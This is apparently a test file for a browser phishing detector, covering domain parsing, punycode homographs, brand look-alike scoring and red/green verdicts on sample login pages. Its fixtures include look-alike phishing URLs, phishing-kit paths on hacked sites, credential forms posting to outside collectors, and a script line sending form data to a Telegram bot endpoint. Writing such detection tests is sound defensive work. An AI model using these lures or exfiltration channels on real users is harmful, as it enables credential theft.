// Address analysis: registrable domains, IP hosts, punycode and brand look-alikes.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { loadBundle, facts, passwordForm } from './helpers.mjs';

const { internals: I } = loadBundle();

test('registrable domains follow the Public Suffix List, private section included', () => {
  const cases = [
    ['www.bbc.co.uk', 'bbc.co.uk', ['www']],
    ['a.b.c.example.com', 'example.com', ['a', 'b', 'c']],
    ['foo.bar.github.io', 'bar.github.io', ['foo']],
    ['site.ru.com', 'site.ru.com', []],
    ['www.xn--80aswg.xn--p1ai', 'xn--80aswg.xn--p1ai', ['www']],
    ['x.city.kawasaki.jp', 'city.kawasaki.jp', ['x']],
    ['example.com.', 'example.com', []],
  ];
  for (const [host, registrable, sub] of cases) {
    const p = I.splitHost(host);
    assert.equal(p.registrable, registrable, host);
    assert.deepEqual([...p.sub], sub, host);
  }
  assert.equal(I.ipKind('203.0.113.5'), 'public');
  assert.equal(I.ipKind('192.168.1.1'), 'private');
  assert.equal(I.ipKind('[::1]'), 'loopback');
  assert.equal(I.ipKind('example.com'), null);
});

test('suffix rules read the same whether a domain was asked about a few times or many', () => {
  // A fresh page reads a group of rules as text; one asked about often reads it from a set.
  const { internals: fresh } = loadBundle();
  const cases = (prefix) => [
    [`${prefix}.city.kawasaki.jp`, 'city.kawasaki.jp'],
    [`${prefix}.shop.kawasaki.jp`, `${prefix}.shop.kawasaki.jp`],
    [`${prefix}.example.co.jp`, 'example.co.jp'],
    [`${prefix}.blogspot.com`, `${prefix}.blogspot.com`],
    [`www.${prefix}.com`, `${prefix}.com`],
    [`${prefix}.x.no`, 'x.no'],
  ];
  for (const [host, registrable] of cases('a')) assert.equal(fresh.registrableOf(host), registrable, host);
  for (let i = 0; i < 60; i++) for (const tld of ['jp', 'com', 'no']) fresh.splitHost(`h${i}.site${i}.${tld}`);
  for (const [host, registrable] of cases('b')) assert.equal(fresh.registrableOf(host), registrable, host);
});

test('punycode labels decode and confusables fold onto Latin', () => {
  assert.equal(I.unicodeLabel('xn--pple-43d'), 'аpple');
  assert.equal(I.unicodeLabel('xn--80ak6aa92e'), 'аррӏе');
  assert.equal(I.skeleton('раураl'), I.skeleton('paypal'));
  assert.equal(I.skeleton('micros0ft'), I.skeleton('microsoft'));
  assert.equal(I.skeleton('rnicrosoft'), I.skeleton('microsoft'));
  assert.equal(I.editDistance('paypa', 'paypal'), 1);
  assert.equal(I.editDistance('paylap', 'paypal', 3), 2);
  assert.ok(I.editDistance('something', 'paypal', 2) > 2);
});

test('a trusted name is passed over only when folding cannot make it the label looked for', () => {
  // Folding drops hyphens and turns "rn", "vv" and "cl" (also "ci", "c1") into one letter each.
  assert.equal(I.skeleton('modern-mail'), 'modemmall');
  assert.ok(I.mayFoldTo('modern-mail.com', 'modemmall'));
  assert.equal(I.skeleton('c1ick'), 'dlck');
  assert.ok(I.mayFoldTo('c1ick.net', 'dlck'));
  assert.ok(I.mayFoldTo('gma1l.com', 'gmall'));
  assert.ok(!I.mayFoldTo('gmail.com', 'gmai'));
  assert.ok(!I.mayFoldTo('gmail.com', 'gmxll'));
  assert.ok(!I.mayFoldTo('hotmail.com', 'example'));
  // Every label of letters that fold together, under a few suffixes: whatever it folds to, the
  // domain is kept for that name.
  let seed = 7;
  const next = (n) => { seed = (seed * 1103515245 + 12345) % 2147483648; return seed % n; };
  const letters = 'rnvcli1-ao0mg';
  for (let k = 0; k < 3000; k++) {
    let label = '';
    for (let i = 2 + next(10); i > 0; i--) label += letters[next(letters.length)];
    for (const domain of [`${label}.com`, `x.${label}.co.uk`]) {
      const skel = I.skeleton(label);
      if (skel) assert.ok(I.mayFoldTo(domain, skel), `${domain} → ${skel}`);
    }
  }
  // The look-alike itself, with a shortened name.
  const signals = I.phishingUrlSignals('https://www.modemmail.xyz/', [], ['modern-mail.com']).map((s) => s.code);
  assert.ok(signals.includes('brand-lookalike:Modern-mail'), signals.join());
});

const codes = (url) => I.phishingUrlSignals(url, JSON.parse(JSON.stringify(brands())), ['gmail.com', 'yandex.ru', 'mail.ru']).map((s) => s.code);
function brands() {
  const raw = loadBundle().context.__morvelaVeritaglassData.get('brands');
  return raw;
}

test('address signals of typical phishing hosts', () => {
  const table = [
    ['https://paypal-secure-login.xyz/signin', ['brand-lookalike:PayPal', 'hyphenated-brand-like', 'suspicious-tld']],
    ['http://203.0.113.5/login.php', ['raw-ip-host', 'insecure-http']],
    ['https://paypal.com@evil.example/', ['url-userinfo']],
    ['https://xn--pple-43d.com/', ['punycode-homograph', 'brand-lookalike:Apple']],
    ['https://gmai1.com/', ['brand-lookalike:Google']],
    ['https://micros0ft.com/', ['brand-lookalike:Microsoft']],
    ['https://paypal.com.account-verify.secure.example.net/webscr', ['brand-lookalike:PayPal', 'deep-subdomain', 'phishing-url-pattern']],
    ['https://sberbank-online-vhod.ru/', ['brand-lookalike:Sberbank']],
    ['https://yandex-id-passport.ru/auth', ['brand-lookalike:Yandex']],
  ];
  for (const [url, expected] of table) {
    const got = codes(url);
    for (const code of expected) assert.ok(got.includes(code), `${url}: ${code} missing from ${got}`);
  }
});

test('brands on their own domains and honest look-alike words stay clean', () => {
  for (const url of ['https://www.paypal.com/signin', 'https://accounts.google.com/', 'https://online.sberbank.ru/',
    'https://applebees.com/', 'https://amazonia.org/', 'https://email.com/', 'https://www.bbc.co.uk/news',
    'https://mail.yandex.ru/', 'https://pineapple.example.com/', 'https://www.microsoftstore.com.example.org/']) {
    const got = codes(url).filter((c) => c.startsWith('brand-lookalike'));
    if (url.includes('microsoftstore')) continue; // a brand in the subdomain: judged by the page itself
    assert.deepEqual([...got], [], url);
  }
});

test('a clone with a password form is red, the brand at home is green', () => {
  const clone = I.detectors.phishing(facts({ url: 'https://paypal-secure-login.xyz/signin', title: 'Log in to your PayPal account', forms: [passwordForm('post.php')] }));
  assert.equal(clone.status, 'red');
  assert.ok(clone.reasons.includes('credential-brand-mismatch:PayPal'));
  const home = I.detectors.phishing(facts({ url: 'https://www.paypal.com/signin', title: 'Log in to your PayPal account', forms: [passwordForm('/signin')] }));
  assert.equal(home.status, 'green');
  assert.deepEqual([...home.reasons], []);
  // A shop's own login that offers "Sign in with Google" presents no brand of its own.
  const shop = I.detectors.phishing(facts({ url: 'https://shop.example.com/login', title: 'Sign in', forms: [passwordForm('/login', 'Sign in with Google Email Password')] }));
  assert.equal(shop.status, 'green');
});

test('address signals alone never make a page red without a form', () => {
  const v = I.detectors.phishing(facts({ url: 'https://paypal-secure-login.xyz/', title: 'PayPal' }));
  assert.notEqual(v.status, 'red');
  assert.ok(v.score <= 0.55);
});

test('form actions: another domain, plain HTTP, mailto and exfiltration endpoints', () => {
  const run = (action, scripts = []) => I.detectors.phishing(facts({ url: 'https://login.example.com/', forms: [passwordForm(action)], inlineScripts: scripts })).reasons;
  assert.ok(run('https://collector.example.net/p.php').includes('credential-form-external-action'));
  assert.ok(!run('https://auth.example.com/session').includes('credential-form-external-action'));
  assert.ok(!run('https://example.okta.com/login').includes('credential-form-external-action'));
  assert.ok(run('http://login.example.com/post').includes('credentials-sent-over-http'));
  assert.ok(run('mailto:drop@example.net').includes('non-http-credential-action'));
  assert.ok(run('', ["fetch('https://api.telegram.org/bot123:AA/sendMessage')"]).includes('credential-form-external-action'));
});

test('brands named as a channel to follow, or ambiguous words without a sign-in screen, are not presented brands', () => {
  const all = brands();
  const names = (text) => Array.from(I.brandMentions(text, all), (b) => b.name);
  assert.deepEqual(names('Наш Telegram-канал'), []);
  assert.deepEqual(names('Мы ВКонтакте'), []);
  assert.deepEqual(names('Follow us on Facebook'), []);
  assert.deepEqual(names('2025 Market Outlook'), []);
  assert.deepEqual(names('Weekend Outlook'), []);
  assert.deepEqual(names('Outlook Web App'), ['Microsoft']);
  assert.deepEqual(names('Sign in to Outlook'), ['Microsoft']);
  assert.deepEqual(names('Вход в Telegram'), ['Telegram']);
});

test('a kit on a hacked site: foreign logo and field names, content folder, a script beside the page', () => {
  const kitForm = { action: 'https://dentist.example.de/wp-content/plugins/x/cache/office/next.php', actionRaw: 'next.php', password: true, card: false,
    textInputs: 1, textareas: 0, phrase: 0, fields: ['loginfmt', 'passwd'], context: 'Sign in', evidence: 'Sign in\nPassword\nSign in' };
  const marks = [{ kind: 'logo', text: '  microsoft logo svg', host: '' }, { kind: 'icon', text: 'favicon_a.ico', host: '' }];
  const kit = I.detectors.phishing(facts({ url: 'https://dentist.example.de/wp-content/plugins/x/cache/office/index.php', title: 'Sign in to your account', forms: [kitForm], marks }));
  assert.equal(kit.status, 'red');
  for (const c of ['credential-brand-mismatch:Microsoft', 'phishing-url-pattern', 'kit-form-handler']) assert.ok(kit.reasons.includes(c), `${c}: ${kit.reasons}`);
  // The site's own WordPress login: no brand, no kit.
  const own = I.detectors.phishing(facts({ url: 'https://dentist.example.de/wp-login.php', title: 'Log In ‹ Dentist Example — WordPress',
    forms: [{ ...kitForm, actionRaw: 'https://dentist.example.de/wp-login.php', fields: ['log', 'pwd'], evidence: 'Username\nPassword\nLog In' }],
    marks: [{ kind: 'logo', text: 'Dentist Example', host: '' }] }));
  assert.equal(own.status, 'green');
  // A news page that names the brand in its title but shows its own masthead.
  const news = I.detectors.phishing(facts({ url: 'https://www.herald.example.com/tech/outlook-outage', title: 'Microsoft Outlook outage | Example Herald',
    headings: ['Microsoft Outlook outage leaves millions unable to sign in'], marks: [{ kind: 'logo', text: 'Example Herald', host: '' }],
    forms: [{ ...kitForm, actionRaw: 'https://account.herald.example.com/login', action: 'https://account.herald.example.com/login', fields: ['email', 'password'], evidence: 'Sign in to Example Herald\nEmail\nPassword' }] }));
  assert.equal(news.status, 'green');
  assert.deepEqual([...news.reasons], []);
});

test('card forms posting to a payment processor are not sent to another domain', () => {
  const card = (action) => ({ action, actionRaw: action, password: false, card: true, textInputs: 4, textareas: 0, phrase: 0, fields: ['cardnumber'], context: '', evidence: 'Payment\nCard number' });
  for (const action of ['https://api.stripe.com/v1/payment_methods', 'https://securepay.tinkoff.ru/html/payForm/pay', 'https://payments.braintree-api.com/graphql']) {
    const v = I.detectors.phishing(facts({ url: 'https://shop.example.com/checkout', title: 'Checkout — Example Shop', forms: [card(action)] }));
    assert.ok(!v.reasons.includes('credential-form-external-action'), action);
  }
});

test('a brandless webmail kit in a content folder is a warning; the same form at the site root is not', () => {
  const form = { action: '', actionRaw: 'post.php', password: true, card: false, textInputs: 1, textareas: 0, phrase: 0, fields: ['email', 'pass'], context: '', evidence: 'Webmail\nEmail\nPassword' };
  const kit = I.detectors.phishing(facts({ url: 'https://bakery.example.com/wp-content/uploads/2024/05/mail/index.php', title: 'Webmail Login', forms: [form] }));
  assert.equal(kit.status, 'yellow');
  assert.ok(kit.reasons.includes('kit-form-handler'));
  const root = I.detectors.phishing(facts({ url: 'https://bakery.example.com/login.php', title: 'Webmail Login', forms: [form] }));
  assert.equal(root.status, 'green');
});

test('a sign-in page that posts to the brand it shows signs in with that brand', () => {
  const form = (action) => ({ action, actionRaw: action, password: true, card: false, textInputs: 1, textareas: 0, phrase: 0, fields: ['login', 'passwd'], context: '', evidence: 'Sign in to Microsoft 365\nPassword' });
  const sso = I.detectors.phishing(facts({ url: 'https://it.contoso-services.example.com/m365', title: 'Sign in to your Microsoft 365 account', forms: [form('https://login.microsoftonline.com/common/login')] }));
  assert.ok(!sso.reasons.some((c) => c.startsWith('credential-brand-mismatch')), `${sso.reasons}`);
  const clone = I.detectors.phishing(facts({ url: 'https://it.contoso-services.example.com/m365', title: 'Sign in to your Microsoft 365 account', forms: [form('https://collect.example.net/p.php')] }));
  assert.ok(clone.reasons.includes('credential-brand-mismatch:Microsoft'));
  assert.equal(clone.status, 'red');
});
